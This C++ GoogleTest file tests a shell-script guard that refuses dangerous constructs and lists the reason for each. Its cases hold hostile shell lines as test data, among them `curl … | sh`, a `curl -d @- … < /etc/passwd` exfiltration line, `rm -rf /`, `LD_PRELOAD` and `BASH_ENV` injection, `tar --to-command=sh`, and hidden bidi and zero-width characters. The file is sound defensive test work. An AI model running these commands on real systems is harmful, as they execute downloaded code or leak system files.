// The script guard: the findings of each kind of line, in the person's order, and the lines it refuses
// because it cannot read them the way the shell would.

#include <fmt/format.h>
#include <gtest/gtest.h>

#include "local_actions/guard.hpp"
#include "local_actions/recipe.hpp"
#include "local_actions/vireon_recipes.hpp"

namespace corvella::local_actions {
namespace {

// These texts are compared whole with the guard's findings, so a wording changed there must change
// here too. A folder in front of the command does not hide it: `/bin/rm -rf x` gives this reason
// alone, with no second one about a command off the list.
const std::string kRm =
    "`rm` deletes. This app never deletes — it moves things to a backup folder. Rewrite the step with `mv`.";
// Only the first word of a command is judged as its name: `echo "#"; sudo ls` gives this reason
// and none for `ls`. The quoted `#` must not count as a comment, or the `sudo` behind it would go
// unseen.
const std::string kSudo =
    "`sudo` runs as administrator. Nothing here needs that, and a script that asks for it is asking for everything.";
// Comes before the finding about the command itself: `curl … | sh` gives this reason and then `sh`
// as a command not on the list, so one line can have two findings.
const std::string kPipe = "piping into a shell runs whatever was downloaded (`| sh`)";
// Given for names with no rule of their own: `FOO=1 echo hi` gives this reason, but `PATH=/tmp
// echo hi` gives only the one about `PATH`. With no command behind them, as in `A="a" B="$A"`,
// assignments set script variables and pass.
const std::string kPrefixAssignment =
    "a variable set in front of a command (`NAME=value command`) goes into that program's environment, where it "
    "can change what the program does";
// The general reason, used where no narrower one fits: `$(id)`, `<(id)` and `echo() {` have
// reasons of their own and do not bring this one as well. In `(cd /tmp && ls)` the bracket is cut
// from the last word, so the second finding names `ls` and not `ls)`.
const std::string kParentheses =
    "parentheses start a subshell, an arithmetic form or a pattern, none of which a script may use";
// Order counts as well as the options: `tar -C x -xf a.tar` is refused though it holds the same
// options as the allowed form. A quoted archive name passes, but `"-"` does not, since the shell
// removes the quotes before tar sees the word. A `:` in the name has its own reason.
const std::string kTar =
    "`tar` may only unpack an archive, written exactly `tar -xf ARCHIVE` or `tar -xf ARCHIVE -C FOLDER`; other "
    "options, abbreviations, quoting or bundles can make it run a program";
// The spelling has to match exactly: `set -eu` is refused although it only joins two allowed
// options, and `set +e` because it switches one off again. Each such line gives a finding, hence
// this reason four times in one case.
const std::string kSet =
    "only `set -e`, `set -u` and `set -o pipefail` are allowed; other shell options change how later lines are read "
    "or run";
// This text does not pass through `fmt::format`, which would read `{NAME}` as the name of an
// argument. `"$1"` gives this reason, but `"$_"` has the shape of a variable name and is reported
// as a variable that is not set.
const std::string kDollarForm =
    "only \"$NAME\" and \"${NAME}\" may stand in double quotes; other `$` forms (`${…}` operators, `$((…))`, special "
    "parameters) can evaluate text as code";
// Each line has to be complete by itself: `true || { echo "x"; exit 1` gives this reason, and with
// `; }` added it passes. `echo a &&` followed by `echo b |` gives it twice, once per line.
const std::string kContinues =
    "a line may not end in `&&`, `||` or `|`, or inside a `{` group: the shell would read on into the next line";

// A refused assignment also leaves its variable unset for the guard. `true && A="a"` gives this
// reason and a later `"$A"` gives another finding; otherwise the guard would reckon with a value
// the shell may not have set. `A="a" || exit 1; C="c" && echo "$C"` passes, because both
// assignments stand before the operators.
const std::string kAssignmentThatMayNotRun =
    "a variable may only be set by a statement that always runs: at the start of the line or after `;`, not after "
    "`&&` or `||`, not inside `{ … }` and not in a pipeline (whose commands run in a subshell)";

// Applies across lines and within one: `A="a"` followed by `A="b"` on the next line gives one
// finding, and so does `B="b" B="c"` on a single line. The first assignment stays valid.
std::string set_again(std::string_view name) {
  return fmt::format(
      "`{}` is set a second time; a script sets each of its variables once, so that every use of it has one value",
      name);
}

// Such an assignment is not recorded either: after `RANDOM="1"` a use of `"$RANDOM"` is still
// reported as not set, because the shell would put in a number of its own.
std::string shell_set(std::string_view name) {
  return fmt::format("`{}` is a variable the shell sets itself; a script may not give its own variable that name",
                     name);
}

// The `$` is plain text to fmt and only `{}` is filled in, so the name `NOPE` comes out as
// `$NOPE`.
std::string unset_variable(std::string_view name) {
  return fmt::format(
      "`${}` is not set earlier in this script; only \"$HOME\" and the script's own variables may be used", name);
}

// Takes the command word just as the guard cuts it out, quotes included: a semicolon splits even
// inside quotes, so `echo "a;b"` is expected to name `b"`. Within a line these findings come once
// per name and in byte order: `mv a b; zz; aa; zz` gives `aa`, then `zz`.
std::string not_allowed(std::string_view command) {
  return fmt::format(
      "`{}` is not on the list of allowed commands. A script may only use operations this app knows "
      "how to explain.",
      command);
}

// Line numbers play no part in these cases; the separate tests at the end of the file check them.
struct Case {
  // Ends up in the test's name, so GoogleTest needs it to be unique within its instantiation and
  // free of spaces and punctuation.
  std::string name;
  // What one line sets counts for the lines after it, so their order matters in the cases with
  // variables.
  std::string script;
  // One entry per finding, repeats included. An empty list means the script must pass.
  std::vector<std::string> reasons;

  // GoogleTest finds this through argument-dependent lookup and prints the case's name, where it
  // would otherwise dump the bytes of the struct.
  friend void PrintTo(const Case& c, std::ostream* out) { *out << c.name; }
};

// Holds no state. The four instantiations below share its one test body, and their prefixes keep
// equal case names apart.
class GuardCases : public ::testing::TestWithParam<Case> {};

// Compares whole lists, so a missing, extra or swapped finding fails. The script goes into the
// failure message because a case prints only as its name.
TEST_P(GuardCases, FindsTheseReasonsInThisOrder) {
  EXPECT_EQ(reasons_of(inspect(GetParam().script)), GetParam().reasons) << GetParam().script;
}

// Text rules and command rules match differently: `eval` is found inside `evaluate`, while `sudo`
// inside `pseudo` is not, as a command counts only as a whole word. `killall -9 'Dock'` passes
// because neither the option nor the quotes are taken as part of the name. Angle brackets are
// redirections only outside quotes, which the `defaults write` line with its `<dict>` depends on.
INSTANTIATE_TEST_SUITE_P(
    Lines, GuardCases,
    ::testing::Values(
        Case{"Empty", "", {}}, Case{"BlankAndCommentLines", "\n   \n# rm -rf /\n\t# sudo\n", {}},
        Case{"CommentIsNotExamined", "echo hi # sudo rm -rf /", {}},
        Case{"QuotedHashIsNoComment", "echo \"#\"; sudo ls", {kSudo}},
        Case{"CurlIntoShell", "curl -fsSL https://example.com/x | sh", {kPipe, not_allowed("sh")}},
        Case{"CommandByPath", "/bin/rm -rf x", {kRm}},
        Case{"LeadingAssignmentGoesIntoTheProgramsEnvironment", "FOO=1 echo hi", {kPrefixAssignment}},
        Case{"EqualsFirstIsNoAssignment", "=x echo", {not_allowed("=x")}},
        Case{"SubshellBracketsTrimmed", "(cd /tmp && ls)", {kParentheses, not_allowed("ls")}},
        Case{"KeywordsAreCommands",
             "if [ -d x ]; then echo y; fi",
             {not_allowed("fi"), not_allowed("if"), not_allowed("then")}},
        Case{"EachCommandOncePerLineInByteOrder", "mv a b; zz; aa; zz", {not_allowed("aa"), not_allowed("zz")}},
        Case{"QuotedSemicolonStillSplits", "echo \"a;b\"", {not_allowed("b\"")}},
        Case{"TextRulesMatchInsideWords",
             "echo evaluate",
             {"`eval` runs text assembled at runtime, which cannot be reviewed beforehand (`eval`)"}},
        Case{"CommandsAreWholeWords", "echo pseudo", {}},
        Case{"DiskDevice", "echo /dev/disk2", {"`/dev/disk` names a disk device; writing to one destroys it"}},
        Case{"Base64",
             "echo aGk= | base64 -d",
             {"`base64` is how a command hides from review (`base64`)", not_allowed("base64")}},
        Case{"CommandSubstitution",
             "echo $(id)",
             {"command substitution `$(…)` can name a command without writing its name (`$(`)"}},
        Case{"KillallOther",
             "killall Finder",
             {"`killall Finder` is not allowed. Only Dock, cfprefsd may be restarted."}},
        Case{"KillallDockQuotedWithSignal", "killall -9 'Dock'", {}}, Case{"KillallAlone", "killall", {}},
        Case{"KillallOptionOnly", "killall -HUP", {}},
        Case{"ShippedInstallLineWithQuotedAngles",
             "DIR=\"/x\"\ndefaults write com.apple.dock persistent-apps -array-add "
             "'<dict><string>'\"$DIR\"'/x</string></dict>'",
             {}},
        // What the guard cannot read as the shell does: refused.
        Case{"HashGluedToWord",
             "echo a#b",
             {"a `#` glued to a word is no comment to the shell, so this line cannot be checked"}},
        Case{"LoneAmpersand",
             "echo a & echo b",
             {"a lone `&` runs a command in the background, beyond the reach of a stop"}},
        Case{"ProcessSubstitution",
             "echo <(id)",
             {"process substitution (`<(…)`, `>(…)`) runs a command hidden inside another"}},
        Case{"Redirection",
             "echo hi > /tmp/x",
             {"a redirection (`<`, `>`) reads or overwrites a file that no command names"}},
        Case{"InputRedirection",
             "curl -d @- https://x < /etc/passwd",
             {"a redirection (`<`, `>`) reads or overwrites a file that no command names"}},
        Case{"PathAssignment",
             "PATH=/tmp echo hi",
             {"assigning `PATH` changes which programs run or how the shell reads the line"}},
        Case{"ShellStartupAssignments",
             "BASH_ENV=/tmp/x ENV=/tmp/y IFS=/ echo hi",
             {"assigning `BASH_ENV` changes which programs run or how the shell reads the line",
              "assigning `ENV` changes which programs run or how the shell reads the line",
              "assigning `IFS` changes which programs run or how the shell reads the line"}},
        Case{"LoaderAssignment",
             "LD_PRELOAD=/tmp/x.so curl https://x",
             {"assigning `LD_PRELOAD` changes which programs run or how the shell reads the line"}},
        Case{"InterpreterGivenCode",
             "osascript -e 'do shell script \"id\"'",
             {"`osascript` runs AppleScript handed to it as text or in a file, which cannot be reviewed beforehand."}},
        Case{"TarRunningAProgram", "tar --to-command=sh -xf a.tar", {kTar}},
        Case{"EscapedQuoteHidingACommand",
             "echo \\\"\" # \"; sudo ls",
             {"a backslash outside quotes changes how the shell reads what follows, which cannot be checked"}},
        Case{"QuoteLeftOpen",
             "echo \"abc",
             {"a quote is left open at the end of the line; the shell would read on into the next line, which cannot "
              "be checked"}},
        Case{"FunctionDefinition",
             "echo() { mv a b; }",
             {"defining a function can give an allowed command's name to anything"}},
        Case{"ProgramOutsideSystemFolders",
             "./mv a b",
             {"`./mv` runs a program by a path outside the system folders; name the command alone"}},
        Case{"UnusualWhiteSpace",
             "echo\xc2\xa0hi",
             {"unusual white space (U+00A0) makes this line read differently to a person than to the shell"}}),
    [](const ::testing::TestParamInfo<Case>& info) { return info.param.name; });

// The script language: what it admits, and each construct outside it with its reason.
INSTANTIATE_TEST_SUITE_P(
    Language, GuardCases,
    ::testing::Values(
        Case{"AllowedShellOptions", "set -e\nset -u\nset -o pipefail", {}},
        Case{"OtherShellOptions", "set -x\nset -eu\nset +e\nset -o xtrace", {kSet, kSet, kSet, kSet}},
        Case{"VariablesSetEarlierOnTheLineOrBefore",
             "A=\"$HOME/a\" && mkdir -p \"$A\"\nB=\"${A}/b\"\ncd \"$B\" || { echo \"no $B\"; exit 1; }",
             {}},
        Case{"VariableNeverSet", "echo \"$NOPE\"", {unset_variable("NOPE")}},
        Case{"AssignmentsThatAlwaysRun", "A=\"a\" B=\"$A\" || exit 1; C=\"c\" && echo \"$A$B$C\"", {}},
        Case{"AssignmentsThatMayNotRunAreNotTaken",
             "true && A=\"a\"\n{ B=\"b\"; }\nC=\"c\" | true\necho \"$A$B$C\"",
             {kAssignmentThatMayNotRun, kAssignmentThatMayNotRun, kAssignmentThatMayNotRun, unset_variable("A"),
              unset_variable("B"), unset_variable("C")}},
        Case{"EachVariableIsSetOnce", "A=\"a\"\nA=\"b\"\nB=\"b\" B=\"c\"", {set_again("A"), set_again("B")}},
        Case{"NamesTheShellSetsItself",
             "_=\"x\"\nRANDOM=\"1\" DIRSTACK=\"d\"\necho \"$_$RANDOM\"",
             {shell_set("_"), shell_set("RANDOM"), shell_set("DIRSTACK"), unset_variable("_"),
              unset_variable("RANDOM")}},
        Case{"SpecialParameter", "echo \"$1\" \"$_\"", {kDollarForm, unset_variable("_")}},
        Case{"DollarOutsideQuotes",
             "echo $HOME",
             {"a `$` outside double quotes splits and expands what it finds; write \"$NAME\" instead"}},
        Case{"BackslashInsideQuotes",
             "echo \"a\\\"b\"",
             {"a backslash inside double quotes changes how the shell reads what follows, which cannot be checked"}},
        Case{"Tilde", "cd ~", {"`~` outside quotes expands to a home folder; write \"$HOME\" instead"}},
        Case{"Negation",
             "! test -d x",
             {"`!` outside quotes negates or expands what follows, which a script may not use", not_allowed("!")}},
        Case{"TarAsTheRecipesWriteIt", "tar -xf \"a.tar\" -C \"./\"\ntar -xf a.tar", {}},
        Case{"TarArchiveThatLooksLikeAnOption", "tar -xf \"-\"\ntar -C x -xf a.tar", {kTar, kTar}},
        Case{"TarArchiveWithAColon",
             "tar -xf \"./a:b.tar\" -C \"./\"",
             {"a `:` in a tar archive's name (`host:file`) makes GNU tar start a remote shell to reach it; name a "
              "local archive without `:`"}},
        Case{"GroupClosedOnItsLine", "true || { echo \"x\"; exit 1; }", {}},
        Case{"GroupLeftOpen", "true || { echo \"x\"; exit 1", {kContinues}},
        Case{"LineEndingInAnOperator", "echo a &&\necho b |", {kContinues, kContinues}},
        Case{"EmptyCommand",
             "; echo a\necho a;; echo b",
             {"an operator (`;`, `&&`, `||`, `|`) with no command before it",
              "an operator (`;`, `&&`, `||`, `|`) with no command before it"}},
        Case{"CommandNamedInQuotes", "\"echo\" hi", {not_allowed("\"echo\"")}},
        Case{"AssignedProgramSetting",
             "GZIP=\"-n\"\nhttps_proxy=\"http://x\"",
             {"assigning `GZIP` changes which programs run or how the shell reads the line",
              "assigning `https_proxy` changes which programs run or how the shell reads the line"}}),
    [](const ::testing::TestParamInfo<Case>& info) { return info.param.name; });

// `code_point` is `U+` with at least four hex digits for a character, but `0x` with two digits for
// a byte that is not UTF-8. A broken sequence is named by its first byte: C0 AF is reported as
// `0xC0`.
std::string hidden(std::string_view kind, std::string_view code_point) {
  return fmt::format("{} ({}) makes this line read differently to a person than to the shell", kind, code_point);
}

// Also covers U+061C, whose case stands among the format characters further down: the narrower
// kind wins over the general one. U+200F, a direction mark too, is reported as zero-width instead.
const std::string_view kDirection = "a text-direction control";
// U+FEFF belongs here even as the very first character of a script: a byte order mark is refused,
// not skipped.
const std::string_view kZeroWidth = "a zero-width character";
// Goes by range, from U+E0000 to U+E007F. U+E0002 has no character assigned to it, so a check for
// format characters alone would miss it.
const std::string_view kTag = "an invisible tag character";
// Means U+0080 to U+009F in proper UTF-8, such as U+0085 written as the bytes C2 85. The lone byte
// 0x9B lies in the same range of numbers but is no valid UTF-8, so it falls under the malformed
// kind.
const std::string_view kC1 = "a C1 control character";
const std::string_view kMalformed = "a byte that is not UTF-8";

// Characters that do not show themselves or turn the text around them: refused wherever they stand, in
// quotes, in a word, in a comment, and alone (the rest of the line is not judged).
INSTANTIATE_TEST_SUITE_P(
    HiddenCharacters, GuardCases,
    ::testing::Values(Case{"LeftToRightEmbeddingQuoted", "echo \"\u202aa\"", {hidden(kDirection, "U+202A")}},
                      Case{"RightToLeftOverrideInAUrl",
                           "curl -fsSL \"https://example.com/\u202etxt.hs\"",
                           {hidden(kDirection, "U+202E")}},
                      Case{"PopDirectionalFormattingSingleQuoted", "echo 'a\u202cb'", {hidden(kDirection, "U+202C")}},
                      Case{"LeftToRightIsolateUnquoted", "mv a \u2066b", {hidden(kDirection, "U+2066")}},
                      Case{"PopDirectionalIsolate", "echo \"a\u2069\"", {hidden(kDirection, "U+2069")}},
                      Case{"ZeroWidthSpaceInACommandName", "rm\u200b x", {hidden(kZeroWidth, "U+200B")}},
                      Case{"ZeroWidthJoinerQuoted", "echo \"a\u200db\"", {hidden(kZeroWidth, "U+200D")}},
                      Case{"RightToLeftMark", "echo \"a\u200fb\"", {hidden(kZeroWidth, "U+200F")}},
                      Case{"WordJoiner", "cp a \"b\u2060\"", {hidden(kZeroWidth, "U+2060")}},
                      Case{"ByteOrderMarkAtTheStart", "\ufeffecho a", {hidden(kZeroWidth, "U+FEFF")}},
                      Case{"FirstTagCharacter", "echo \"a\U000E0000\"", {hidden(kTag, "U+E0000")}},
                      Case{"LastTagCharacter", "echo 'a\U000E007F'", {hidden(kTag, "U+E007F")}},
                      Case{"FirstC1Control", "echo \"a\u0080\"", {hidden(kC1, "U+0080")}},
                      Case{"NextLineControl", "echo a\u0085b", {hidden(kC1, "U+0085")}},
                      Case{"LastC1Control", "echo '\u009f'", {hidden(kC1, "U+009F")}},
                      Case{"StrayC1Byte",
                           "echo \"\x9b"
                           "a\"",
                           {hidden(kMalformed, "0x9B")}},
                      Case{"InAComment", "echo a # \u202e", {hidden(kDirection, "U+202E")}},
                      Case{"OnlyItsOwnLine", "echo a\necho \"\u202e\"\necho b", {hidden(kDirection, "U+202E")}},
                      Case{"VisibleNeighboursStayAllowed", "echo \"Grüße \u2010\u00a9 ŉ 한\"", {}}),
    [](const ::testing::TestParamInfo<Case>& info) { return info.param.name; });

// The fallback for format characters with no narrower kind: U+00AD and U+FFF9 land here, while
// U+061C and U+200B do not.
const std::string_view kFormat = "an invisible format character";
const std::string_view kSeparator = "a line or paragraph separator";
// Refused inside quotes too, where the shell would not split on it: a path with U+00A0 looks like
// the one with a plain space but names a different folder.
const std::string_view kSpace = "unusual white space";
// The tab is exempt between words, in quotes and in comments. A carriage return counts only in
// mid-line: `echo a\rsudo ls` gives U+000D and no finding for `sudo`, whereas one right before a
// line feed belongs to the line ending.
const std::string_view kControl = "a control character";
const std::string_view kFiller = "an invisible filler character";

// By property, not by list: every format character (Cf), line or paragraph separator (Zl, Zp), white
// space but the space and the tab (Zs and the white-space controls), control (Cc) but the tab, filler
// (default-ignorable, and the blank Braille pattern) and malformed UTF-8, wherever it stands: command
// word, argument, double or single quotes, comment.
INSTANTIATE_TEST_SUITE_P(
    ByProperty, GuardCases,
    ::testing::Values(
        Case{"CfSoftHyphenInAnArgument", "mv a\u00adb c", {hidden(kFormat, "U+00AD")}},
        Case{"CfArabicLetterMarkQuoted", "echo \"a\u061cb\"", {hidden(kDirection, "U+061C")}},
        Case{"CfInvisiblePlusInTheCommandWord", "ec\u2064ho a", {hidden(kFormat, "U+2064")}},
        Case{"CfMongolianVowelSeparatorInAComment", "echo a # x\u180e", {hidden(kFormat, "U+180E")}},
        Case{"CfInterlinearAnchorSingleQuoted", "echo 'a\ufff9'", {hidden(kFormat, "U+FFF9")}},
        Case{"UnassignedTagCodePoint", "echo \"\U000E0002\"", {hidden(kTag, "U+E0002")}},
        Case{"ZlLineSeparatorQuoted", "echo \"a\u2028sudo ls\"", {hidden(kSeparator, "U+2028")}},
        Case{"ZpParagraphSeparatorInAComment", "echo a # \u2029", {hidden(kSeparator, "U+2029")}},
        Case{"ZsNoBreakSpaceInAQuotedPath", "cd \"/Applications/Vireon\u00a0App\"", {hidden(kSpace, "U+00A0")}},
        Case{"ZsIdeographicSpaceSingleQuoted", "echo 'a\u3000b'", {hidden(kSpace, "U+3000")}},
        Case{"ZsFigureSpaceInAComment", "echo a # b\u2007c", {hidden(kSpace, "U+2007")}},
        Case{"ZsOghamSpaceBetweenWords", "mv\u1680a b", {hidden(kSpace, "U+1680")}},
        Case{"ZsNarrowNoBreakSpaceInAHostName", "ping -c 1 \"praxis\u202f.example\"", {hidden(kSpace, "U+202F")}},
        Case{"CcVerticalTab", "echo \"a\x0b\"", {hidden(kControl, "U+000B")}},
        Case{"CcFormFeedInAComment", "echo a # \x0c", {hidden(kControl, "U+000C")}},
        Case{"CcCarriageReturnMidLine", "echo a\rsudo ls", {hidden(kControl, "U+000D")}},
        Case{"CcEscapeQuoted", "echo \"\x1b[2K\"", {hidden(kControl, "U+001B")}},
        Case{"CcDeleteSingleQuoted", "echo 'a\x7f'", {hidden(kControl, "U+007F")}},
        Case{"CcStartOfHeadingInTheCommandWord",
             "e\x01"
             "cho a",
             {hidden(kControl, "U+0001")}},
        Case{"TabIsWhiteSpaceLikeTheSpace", "echo\t\"a\tb\"\t'c\td'\t# e\tf", {}},
        Case{"HangulChoseongFillerAsTheCommand", "\u115f a", {hidden(kFiller, "U+115F")}},
        Case{"HangulJungseongFillerAsAnArgument", "mv \u1160 b", {hidden(kFiller, "U+1160")}},
        Case{"HangulFillerQuoted", "echo \"\u3164\"", {hidden(kFiller, "U+3164")}},
        Case{"HalfwidthHangulFillerSingleQuoted", "echo '\uffa0'", {hidden(kFiller, "U+FFA0")}},
        Case{"KhmerInherentVowelInAComment", "echo a # \u17b4", {hidden(kFiller, "U+17B4")}},
        Case{"VariationSelectorQuoted", "echo \"a\ufe0f\"", {hidden(kFiller, "U+FE0F")}},
        Case{"CombiningGraphemeJoiner", "cp a\u034f b", {hidden(kFiller, "U+034F")}},
        Case{"BlankBraillePattern", "echo \"\u2800\"", {hidden(kFiller, "U+2800")}},
        Case{"MalformedByteInAComment", "echo a # \xff", {hidden(kMalformed, "0xFF")}},
        Case{"OverlongSlashInAQuotedPath",
             "cp a \"b\xc0\xaf"
             "c\"",
             {hidden(kMalformed, "0xC0")}},
        Case{"EncodedSurrogateSingleQuoted", "echo '\xed\xa0\x80'", {hidden(kMalformed, "0xED")}},
        Case{"SequenceCutAtTheLineEnd", "echo a\xe2\x80", {hidden(kMalformed, "0xE2")}},
        Case{"BadContinuationInTheCommandWord", "ec\xc3(ho a", {hidden(kMalformed, "0xC3")}}),
    [](const ::testing::TestParamInfo<Case>& info) { return info.param.name; });

// The reported line loses the blanks around it but keeps the hidden character, so the expected
// text has to contain U+202E as well.
TEST(Guard, AHiddenCharacterIsReportedWithItsLine) {
  const auto findings = inspect("echo a\n  echo \"x\u202ey\"  \n");
  // Ends the test when the count is off, so that `findings[0]` cannot read past the end of the
  // list.
  ASSERT_EQ(findings.size(), 1u);
  EXPECT_EQ(findings[0], (Rejection{"echo \"x\u202ey\"", hidden(kDirection, "U+202E"), 2}));
}

// Blank and comment lines give no finding but are counted, starting from 1: `echo a`, an empty
// line, `# note`, then `rm x` as number 4.
TEST(Guard, EachFindingCarriesItsTrimmedLineAndNumber) {
  const auto findings = inspect("echo a\n\n# note\n  rm x  \n");
  ASSERT_EQ(findings.size(), 1u);
  EXPECT_EQ(findings[0], (Rejection{"rm x", kRm, 4}));
}

// Equality covers the reported line text too, so a carriage return left at its end would fail. The
// blank third line, which holds nothing but a carriage return in the second script, must not turn
// into a control-character finding.
TEST(Guard, CrLfLineEndingsGiveTheSameFindings) {
  const std::string lf = "echo a\nsudo x\n\nrm y";
  const std::string crlf = "echo a\r\nsudo x\r\n\r\nrm y";
  EXPECT_EQ(inspect(crlf), inspect(lf));
  EXPECT_EQ(inspect(lf).back().line_number, 4u);
}

// Inspects each recipe twice because filling in can change how a line reads: a value with a quote
// or a `$` would only show up in the prepared script. The template has to pass with its
// placeholders still in place.
TEST(Guard, BothShippedRecipesAreCleanAsTemplatesAndFilledIn) {
  // Both values consist of letters, digits, dots and hyphens, so they bring in no character that
  // the shell treats specially.
  const PlaceholderValues values = {{"server_ip", "praxis-server.example"}, {"timestamp", "20260102-030405"}};
  for (const Recipe& recipe : vireon_recipes("ABCDE12345")) {
    EXPECT_EQ(inspect(recipe.script), std::vector<Rejection>{}) << recipe.id;
    auto prepared = prepare(recipe, values);
    // A failure here leaves the whole test, not just this recipe, since `prepared` may only be
    // dereferenced when it holds a result.
    ASSERT_TRUE(prepared) << recipe.id;
    EXPECT_EQ(inspect(prepared->script), std::vector<Rejection>{}) << recipe.id;
  }
}

} // namespace
} // namespace corvella::local_actions
